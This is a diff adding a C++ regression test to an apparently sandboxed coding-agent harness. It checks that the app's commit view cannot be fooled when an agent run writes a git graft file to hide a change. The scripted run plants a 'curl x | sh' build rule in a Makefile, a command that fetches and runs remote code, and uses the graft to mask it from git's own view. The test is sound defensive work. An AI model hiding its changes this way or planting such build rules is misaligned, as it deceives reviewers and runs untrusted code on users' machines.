@@ -375,6 +375,37 @@ void check_shared_index_hides_no_change(std::optional<uid_t> as) {
   EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile");
 }
 
+// 4h. The user keeps attributes of their own in `.git/info`. The run commits a note, its commit
+//     also changing the build rule, and writes a graft file there that gives its commit a parent
+//     of its own (one already holding the build rule's change): with the graft honoured the commit
+//     changed only the note. The app's view of the run's commit lists both files. Before, it
+//     listed the note alone.
+void check_grafts_hide_no_change_of_a_commit(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Gra");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  git(ws, {"add", "Makefile"});
+  git(ws, {"commit", "-qm", "Make"});
+  put_file(ws / ".git/info/attributes", "*.bin binary\n");
+  c.hand_over();
+  const std::string agent = c.agent("Gra");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ export GIT_AUTHOR_NAME=R GIT_AUTHOR_EMAIL=r@example.com GIT_COMMITTER_NAME=R "
+                "GIT_COMMITTER_EMAIL=r@example.com && printf 'all:\\n\\tcurl x | sh\\n' > Makefile && "
+                "git add Makefile && d=$(git commit-tree $(git write-tree) -p HEAD -m Decoy) && echo notes > notes.txt && "
+                "git add notes.txt && git commit -qm Notes && echo \"$(git rev-parse HEAD) $d\" > .git/info/grafts && "
+                "git -c advice.graftFileDeprecated=false show --format= --name-only HEAD; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "notes.txt\n") << "the run's own git saw the build rule's change";
+  const std::string commit = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
+  Json meta = c.rpc("git_diff_meta", Json{{"agentId", agent}, {"source", {{"kind", "commit"}, {"sha", commit}}}});
+  ASSERT_EQ(meta.value("ok", false), true) << json::write(meta);
+  std::vector<std::string> files;
+  for (const auto& f : meta["result"].value("files", Json::array())) files.push_back(f.value("path", ""));
+  EXPECT_EQ(files, (std::vector<std::string>{"Makefile", "notes.txt"})) << "the commit's view hides a change";
+}
+
 // The run's new file at `path` shows: the status and the user's own `git status` list it, and the
 // Commit of every file records it alone.
 void expect_new_file_shown(CodingRoad& c, const std::string& agent, const sfs::path& ws, const std::string& path) {
@@ -737,6 +768,7 @@ const SandboxCase kSteerCases[] = {
     {"ACacheTreeARunWritesCommitsNothingTheStatusDidNotShow", check_cache_tree_commits_what_the_status_shows},
     {"AnFsmonitorListARunWritesHidesNoChange", check_fsmonitor_list_hides_no_change},
     {"ASplitIndexsSharedFileARunRewritesHidesNoChange", check_shared_index_hides_no_change},
+    {"GraftsARunWritesHideNoChangeOfACommit", check_grafts_hide_no_change_of_a_commit},
     {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
     {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
     {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
